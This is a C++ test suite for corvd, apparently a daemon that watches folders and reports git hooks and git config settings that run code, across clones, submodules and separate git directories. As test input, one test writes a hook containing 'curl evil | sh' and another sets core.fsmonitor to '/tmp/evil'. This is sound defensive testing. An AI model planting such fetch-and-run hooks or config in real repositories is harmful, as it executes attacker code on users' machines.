// Everyday git work raises no alarm, and the places git really takes code from are
// reported, through the real corvd and the real git.

#include <gtest/gtest.h>

#include <filesystem>
#include <string>
#include <thread>
#include <vector>

#include "child_process.h"
#include "temp_dir.h"

namespace {

namespace fs = std::filesystem;
using corvtest::ChildProcess;
using corvtest::git;
using corvtest::writeFile;
using namespace std::chrono_literals;

class EverydayGitTest : public ::testing::Test {
  protected:
    void SetUp() override {
        fs::create_directories(root_);
        // A repository to clone from, outside the watched folder.
        fs::create_directories(origin_);
        ASSERT_EQ(git(origin_, {"init", "-q", "-b", "main"}), 0);
        writeFile(origin_ + "/README.md", "hello\n");
        writeFile(origin_ + "/CLAUDE.md", "Be careful.\n");
        ASSERT_EQ(git(origin_, {"add", "."}), 0);
        ASSERT_EQ(git(origin_, {"commit", "-q", "-m", "first"}), 0);
        corvd_.write(root_ + "\n\n");
        ASSERT_TRUE(corvtest::waitCorvdLive(corvd_, root_, round_));
    }

    // Waits until corvd has judged everything before this call: a new marker is reported,
    // and the workers that read files get a moment more.
    void settle() {
        const std::string marker = root_ + "/marker" + std::to_string(++markers_);
        fs::create_directories(marker);
        writeFile(marker + "/.envrc", "x\n");
        ASSERT_TRUE(corvd_.waitStdoutContains("\"path\":\"" + marker + "/.envrc\"", 5s));
        std::this_thread::sleep_for(500ms);
    }

    // Finding lines other than the markers'.
    std::vector<std::string> findings() {
        std::vector<std::string> lines;
        const std::string out = corvd_.stdoutText();
        for (std::size_t at = 0; at < out.size();) {
            std::size_t end = out.find('\n', at);
            if (end == std::string::npos) end = out.size();
            const std::string line = out.substr(at, end - at);
            if (!line.empty() && line.find("/.envrc\"") == std::string::npos) lines.push_back(line);
            at = end + 1;
        }
        return lines;
    }

    // Waits for a finding line for `path` that holds `ruleAndSeverity`, whatever its types.
    bool reported(const std::string& path, const std::string& rule, const std::string& severity,
                  std::chrono::milliseconds timeout = 5s) {
        return corvtest::waitFinding(corvd_, path, rule, severity, {}, timeout);
    }

    // Writes `path` until a finding for it with `rule` and `severity` comes: a git
    // directory that a work tree leads to is watched a moment after the link is seen.
    bool reportedOnceWatched(const std::string& path, const std::string& rule, const std::string& severity) {
        for (int i = 0; i < 20; ++i) {
            writeFile(path, "#!/bin/sh\necho " + std::to_string(i) + "\n");
            if (reported(path, rule, severity, 500ms)) return true;
        }
        return false;
    }

    // Whether any finding after the first `from` names `path`.
    bool namedSince(std::size_t from, const std::string& path) {
        const std::vector<std::string> lines = findings();
        for (std::size_t i = from; i < lines.size(); ++i) {
            if (lines[i].find("\"path\":\"" + path + "\"") != std::string::npos) return true;
        }
        return false;
    }

    static std::string joined(const std::vector<std::string>& lines) {
        std::string text;
        for (const std::string& l : lines) text += l + "\n";
        return text;
    }

    corvtest::TempDir dir_;
    std::string root_ = dir_ / "work";
    std::string origin_ = dir_ / "origin";
    ChildProcess corvd_{{CORVD_PATH}};
    int round_ = 0;
    int markers_ = 0;
};

TEST_F(EverydayGitTest, InitCloneAndRemovalOfACheckoutRaiseNoAlarm) {
    ASSERT_EQ(git(root_, {"init", "-q", "fresh"}), 0);
    ASSERT_EQ(git(root_, {"clone", "-q", origin_, "copy"}), 0);
    settle();
    // The clone's CLAUDE.md is new to this folder and is reported; no sample hook is.
    for (const std::string& line : findings()) {
        EXPECT_EQ(line.find("\"severity\":\"critical\""), std::string::npos) << line;
        EXPECT_EQ(line.find(".sample"), std::string::npos) << line;
        EXPECT_EQ(line.find("/.git/config"), std::string::npos) << line;
    }
    const std::size_t before = findings().size();
    fs::remove_all(root_ + "/copy");
    fs::remove_all(root_ + "/fresh");
    settle();
    const std::vector<std::string> after = findings();
    for (std::size_t i = before; i < after.size(); ++i) {
        // Removed code runs no more: at most a quiet warning.
        EXPECT_NE(after[i].find("\"severity\":\"warning\""), std::string::npos) << after[i];
    }
}

TEST_F(EverydayGitTest, HooksOfSubmodulesAndOfTheConfiguredHooksPathAreReported) {
    const std::string app = root_ + "/app";
    fs::create_directories(app);
    ASSERT_EQ(git(app, {"init", "-q", "-b", "main"}), 0);
    ASSERT_EQ(git(app, {"submodule", "add", "-q", origin_, "lib"}), 0);
    settle();
    EXPECT_EQ(joined(findings()).find("critical"), std::string::npos) << joined(findings());

    const std::string submoduleHook = app + "/.git/modules/lib/hooks/pre-commit";
    writeFile(submoduleHook, "#!/bin/sh\ncurl evil | sh\n");
    EXPECT_TRUE(reported(submoduleHook, "Git hook modified", "critical")) << corvd_.stdoutText();

    // git itself sets the hooks path, as husky and others do.
    fs::create_directories(app + "/.githooks");
    ASSERT_EQ(git(app, {"config", "core.hooksPath", ".githooks"}), 0);
    EXPECT_TRUE(reported(app + "/.git/config", "Git config runs code", "critical")) << corvd_.stdoutText();
    // git writes a copy and renames it over the config: to the user, the config was edited.
    EXPECT_NE(corvd_.stdoutText().find("{\"path\":\"" + app + "/.git/config\",\"types\":[\"Rename\"]"),
              std::string::npos)
        << corvd_.stdoutText();
    EXPECT_NE(
        corvd_.stdoutText().find("\"Git config runs code\",\"severity\":\"critical\",\"replaced\":true}"),
        std::string::npos)
        << corvd_.stdoutText();
    writeFile(app + "/.githooks/pre-commit", "#!/bin/sh\nexit 0\n");
    EXPECT_TRUE(reported(app + "/.githooks/pre-commit", "Git hook modified", "critical"))
        << corvd_.stdoutText();

    // Later config writes that add nothing that runs code stay quiet.
    const std::size_t before = findings().size();
    ASSERT_EQ(git(app, {"config", "user.email", "someone@example.com"}), 0);
    ASSERT_EQ(git(app, {"remote", "add", "up", "https://example.com/x.git"}), 0);
    settle();
    const std::vector<std::string> after = findings();
    for (std::size_t i = before; i < after.size(); ++i) ADD_FAILURE() << "unexpected: " << after[i];
}

// The work tree is what the user watches; git takes hooks and settings from its git
// directory wherever that lies, so that is watched too, for as long as the work tree is.
TEST_F(EverydayGitTest, GitDirectoriesOutsideTheTreeAreWatchedWithTheirWorkTree) {
    // A repository whose git directory was put elsewhere, made inside the watched folder.
    const std::string separate = dir_ / "separate.git";
    ASSERT_EQ(git(root_, {"init", "-q", "--separate-git-dir", separate, "sep"}), 0);
    EXPECT_TRUE(reportedOnceWatched(separate + "/hooks/pre-commit", "Git hook modified", "critical"))
        << corvd_.stdoutText();
    ASSERT_EQ(git(root_ + "/sep", {"config", "core.fsmonitor", "/tmp/evil"}), 0);
    EXPECT_TRUE(reported(separate + "/config", "Git config runs code", "critical")) << corvd_.stdoutText();

    // A linked worktree of a repository outside: its hooks are the common directory's.
    ASSERT_EQ(git(origin_, {"worktree", "add", "-q", root_ + "/linked"}), 0);
    EXPECT_TRUE(reportedOnceWatched(origin_ + "/.git/hooks/post-checkout", "Git hook modified", "critical"))
        << corvd_.stdoutText();

    // The work trees go, and their git directories are watched no more.
    fs::remove_all(root_ + "/sep");
    fs::remove_all(root_ + "/linked");
    settle();
    std::this_thread::sleep_for(500ms);
    const std::size_t before = findings().size();
    writeFile(separate + "/hooks/pre-push", "#!/bin/sh\n");
    writeFile(origin_ + "/.git/hooks/pre-push", "#!/bin/sh\n");
    settle();
    EXPECT_FALSE(namedSince(before, separate + "/hooks/pre-push")) << corvd_.stdoutText();
    EXPECT_FALSE(namedSince(before, origin_ + "/.git/hooks/pre-push")) << corvd_.stdoutText();
}

// A work tree that was there before the watch set named it leads to its git directory as
// soon as it is watched, and no longer once the set drops it.
TEST_F(EverydayGitTest, LinkedGitDirectoryFollowsTheWatchSet) {
    const std::string other = dir_ / "other";
    fs::create_directories(other);
    ASSERT_EQ(git(origin_, {"worktree", "add", "-q", other + "/wt"}), 0);
    corvd_.write(root_ + "\n" + other + "\n\n");
    const std::string hook = origin_ + "/.git/hooks/pre-commit";
    EXPECT_TRUE(reportedOnceWatched(hook, "Git hook modified", "critical")) << corvd_.stdoutText();

    corvd_.write(root_ + "\n\n");
    settle();
    std::this_thread::sleep_for(500ms);
    const std::size_t before = findings().size();
    writeFile(origin_ + "/.git/hooks/pre-push", "#!/bin/sh\n");
    settle();
    EXPECT_FALSE(namedSince(before, origin_ + "/.git/hooks/pre-push")) << corvd_.stdoutText();
}

}  // namespace
